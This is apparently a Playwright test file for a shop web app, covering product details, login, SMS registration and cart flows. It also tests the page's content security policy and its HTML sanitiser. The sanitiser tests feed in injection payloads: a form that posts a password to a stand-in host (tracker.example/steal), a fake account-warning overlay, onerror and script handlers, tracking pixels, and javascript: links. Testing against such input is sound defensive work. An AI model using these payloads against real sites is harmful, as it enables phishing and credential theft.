// Product details, login and registration against the reference shop service.
import type { Page } from '@playwright/test'
import { test, expect, saveScreenshot } from './fixtures'
import { ownAccount } from './app'

const SOFA = 9
/**
 * The address keeps the leading "/#", which moveTo strips before it sets the hash.
 */
const details = (id: number) => `/#/goods/details?productID=${id}`

/** Starts the app, closes the start image layer and moves to the address. */
async function openApp(page: Page, address: string): Promise<void> {
  await page.goto('/')
  await page.getByTestId('start-skip').click()
  await expect(page.getByTestId('start-layer')).toHaveCount(0)
  await expect(page).toHaveURL(/#\/index$/)
  await moveTo(page, address)
}

/** Moves inside the running app (no reload, so the session and the start layer stay as they are). */
async function moveTo(page: Page, address: string): Promise<void> {
  await page.evaluate((hash) => {
    location.hash = hash
  }, address.replace(/^\/#/, '#'))
}

async function closeMemberOverlay(page: Page): Promise<void> {
  await page.getByTestId('member-close').click()
  await expect(page.getByTestId('member-overlay')).toHaveCount(0)
}

const toast = (page: Page) => page.locator('.app-toast__text')

test('details, login as the shopper, add to cart and buy now', async ({ page, baseURL }) => {
  await openApp(page, details(SOFA))
  await expect(page).toHaveURL(/#\/goods\/details\/item\?productID=9$/)
  await expect(page.getByTestId('member-overlay')).toBeVisible()
  await saveScreenshot(page, 'details-member')
  await closeMemberOverlay(page)
  await expect(page.getByTestId('name')).toHaveText('北欧布艺三人沙发')
  await expect(page.getByTestId('price')).toHaveText(/^¥\d+\.\d{2}$/)
  await expect(page.getByTestId('counter')).toHaveText('1/3')
  await expect(page.getByTestId('description')).toContainText('E0级环保标准')

  // Logged out, confirming the panel leads to the login.
  await page.getByTestId('add-cart').click()
  await page.getByTestId('confirm').click()
  await expect(page).toHaveURL(/#\/login$/)
  await saveScreenshot(page, 'login')

  const shopper = await ownAccount(baseURL!)
  await page.getByTestId('phone').fill(shopper.phone)
  await page.getByTestId('password').fill(shopper.password)
  await page.getByTestId('submit').click()
  await expect(page).toHaveURL(/#\/index$/)

  await moveTo(page, details(SOFA))
  await closeMemberOverlay(page)
  await expect(toast(page)).toBeHidden()
  await saveScreenshot(page, 'details')

  // Claiming a coupon marks it "已领取" once the list comes back.
  await page.getByTestId('coupon-view').click()
  const firstCoupon = page.getByTestId('coupon').first()
  await expect(firstCoupon).toContainText('店铺优惠券')
  await expect(firstCoupon.getByTestId('claimed')).toHaveCount(0)
  await firstCoupon.getByTestId('claim').click()
  await expect(firstCoupon.getByTestId('claimed')).toHaveText('已领取')
  await saveScreenshot(page, 'details-coupons')
  await page.getByTestId('coupon-close').click()
  await expect(page.getByTestId('coupon-panel')).toBeHidden()
  const badge = page.getByTestId('cart-badge')
  const before = (await badge.count()) === 0 ? 0 : Number(await badge.textContent())

  await page.getByTestId('add-cart').click()
  await expect(page.getByTestId('selection-panel')).toBeVisible()
  await page.getByTestId('colour').nth(2).click()
  await page.getByTestId('plus').click()
  await expect(page.getByTestId('amount')).toHaveValue('2')
  await expect(page.getByTestId('panel-price')).toHaveText(/^¥\d+\.\d{2}$/)
  // Let the pictures of the panel arrive before the picture is taken.
  await expect.poll(() => page.getByTestId('selection-panel').locator('img').evaluateAll((imgs) => imgs.every((img) => (img as HTMLImageElement).complete))).toBe(true)
  await saveScreenshot(page, 'details-panel')
  await page.getByTestId('confirm').click()
  await expect(toast(page)).toHaveText('添加成功')
  await expect(badge).toHaveText(String(before + 1))

  // The third colour stays marked when the panel comes back.
  await page.getByTestId('buy-now').click()
  await expect(page.getByTestId('colour').nth(2)).toHaveClass(/panel__option--on/)
  await expect(page.getByTestId('confirm')).toHaveText('确认下单')
  await page.getByTestId('confirm').click()
  await expect(page).toHaveURL(/#\/order\?orderFrom=1$/)
  const orderBuy = await page.evaluate(() => JSON.parse(localStorage.getItem('orderBuy') ?? '[]'))
  expect(orderBuy).toHaveLength(1)
  expect(orderBuy[0]).toMatchObject({ productID: SOFA, amount: 2, goumaizhuangtai: 1 })
})

test('a new phone number registers with the SMS code and ends logged in on the opener', async ({ page, request }) => {
  // The last eight digits of the clock in milliseconds make up the number: a time ending in
  // 00012345 gives 13900012345. The digits repeat only after 100,000,000 ms, nearly 28 hours, so
  // runs within a day get different numbers.
  const phone = `139${String(Date.now()).slice(-8)}`
  await openApp(page, details(SOFA))
  await closeMemberOverlay(page)
  // Starting from the details puts the login and the registration on top of them in the history,
  // which the checks at the end depend on.
  await page.getByTestId('buy-now').click()
  await page.getByTestId('confirm').click()
  await expect(page).toHaveURL(/#\/login$/)
  await page.getByTestId('to-reg').click()
  await expect(page).toHaveURL(/#\/reg$/)

  const sendCode = page.getByTestId('send-code')
  await expect(sendCode).toHaveText('获取验证码')
  await page.getByTestId('phone').fill(phone)
  await page.getByTestId('password').fill('newpass123')
  await expect(sendCode).toHaveClass(/account__code--on/)
  await saveScreenshot(page, 'reg')
  await sendCode.click()
  // Accepts 59 as well, since a second may pass between the tap and the check.
  await expect(sendCode).toHaveText(/^重新获取\((60|59)\)$/)

  // Declared outside the poll, because expect.poll hands back no value; the last code it read is
  // still here when the match succeeds.
  let code = ''
  await expect
    .poll(async () => {
      const reply = (await (await request.get(`/admin-brenvik-api/dev/sms?phoneNumber=${phone}`)).json()) as { data?: { code?: string } }
      // A missing code becomes an empty string, which does not match the digits, so the poll asks
      // again and does not throw.
      code = String(reply.data?.code ?? '')
      return code
    })
    .toMatch(/^\d+$/)
  await page.getByTestId('code').fill(code)
  await page.getByRole('checkbox').click()
  await page.getByTestId('submit').click()

  // Back on the details that opened the forms, with the new session.
  await expect(page).toHaveURL(/#\/goods\/details\/item\?productID=9$/)
  await expect.poll(() => page.evaluate(() => localStorage.getItem('isLogin'))).toBe('true')
  expect(await page.evaluate(() => localStorage.getItem('phoneNumber'))).toBe(phone)
  await closeMemberOverlay(page)
  await page.getByTestId('add-cart').click()
  await page.getByTestId('confirm').click()
  await expect(toast(page)).toHaveText('添加成功')
  // A new account starts with an empty cart, so the count is exactly 1.
  await expect(page.getByTestId('cart-badge')).toHaveText('1')
  // Neither form is left behind the opener.
  await page.goBack()
  await expect(page).not.toHaveURL(/#\/(login|reg)$/)
})

test('the page policy refuses inline code and outside pictures, and a journey hears of it', async ({ page, policyRefusals }) => {
  await openApp(page, details(SOFA))
  await page.evaluate(() => {
    const script = document.createElement('script')
    script.textContent = 'window.ran = 1'
    document.head.append(script)
    const picture = new Image()
    picture.src = 'https://tracker.example/p.gif'
    document.body.append(picture)
  })
  await expect.poll(() => policyRefusals.length).toBeGreaterThanOrEqual(2)
  expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined()
  expect(policyRefusals.join('\n')).toMatch(/script-src/)
  expect(policyRefusals.join('\n')).toMatch(/img-src/)
  // Refused on purpose here: the journey passes.
  policyRefusals.length = 0
})

test('shop rich text keeps only formatting and the shop\'s pictures; a review is shown as its text', async ({ page, policyRefusals }) => {
  const outside: string[] = []
  await page.route('https://tracker.example/**', (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  const review = '<style>body{display:none}</style><div class="van-overlay">账号异常，请加客服微信</div>\n第二行<img src="https://tracker.example/r.gif">'
  await page.route('**/product/productDetail?**', async (route) => {
    const reply = await (await route.fetch()).json()
    reply.data.productDetail = {
      appDescription:
        '<p class="van-overlay" style="position:fixed;inset:0" id="app">实木</p><style>.details{display:none}</style>' +
        '<form action="https://tracker.example/steal"><input name="password"><button>提交</button></form>' +
        '<img src="https://tracker.example/d.gif" alt="像素"><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script>',
    }
    reply.data.productComments = [{ phoneNumber: '138****0001', content: review, createdTimestamp: Date.now() }]
    await route.fulfill({ json: reply })
  })
  await page.route('**/user/getAgreement', (route) =>
    route.fulfill({ json: { status: 0, data: { content: '<h2>协议</h2><iframe src="javascript:window.hacked=4"></iframe><a href="javascript:window.hacked=5">链接</a>' } } }),
  )
  await openApp(page, details(SOFA))
  const description = page.getByTestId('description')
  await expect(description.locator('p')).toHaveText('实木')
  expect(await description.locator('style, form, input, button, script, [onerror], [style], [class], [id]').count()).toBe(0)
  expect(await description.locator('img').evaluateAll((pictures) => pictures.map((img) => img.getAttribute('src')))).toEqual([null, 'x'])
  const text = page.getByTestId('review-text')
  // innerText keeps a line break only where the page shows one.
  expect(await text.evaluate((el) => (el as HTMLElement).innerText)).toBe(review)
  expect(await text.locator('*').count()).toBe(0)
  // The page is there and nothing was asked of the outside host.
  await expect(page.getByTestId('name')).toBeVisible()
  expect(outside).toEqual([])
  // While the sanitiser reads the hostile markup the page's policy refuses its inline parts as
  // well; nothing else was refused.
  expect(policyRefusals.filter((line) => !/inline/i.test(line))).toEqual([])
  policyRefusals.length = 0

  await moveTo(page, '/#/useragreement')
  await expect(page.getByTestId('agreement').locator('h2')).toHaveText('协议')
  expect(await page.getByTestId('agreement').locator('iframe, [href^="javascript"]').count()).toBe(0)
  await page.getByTestId('agreement').getByText('链接').click()
  expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()

  // The agreement as the service gives it.
  await page.unroute('**/user/getAgreement')
  await page.reload()
  await page.getByTestId('start-skip').click()
  await expect(page.getByTestId('agreement')).toContainText('Brenvik用户协议')
  await saveScreenshot(page, 'agreement')
})
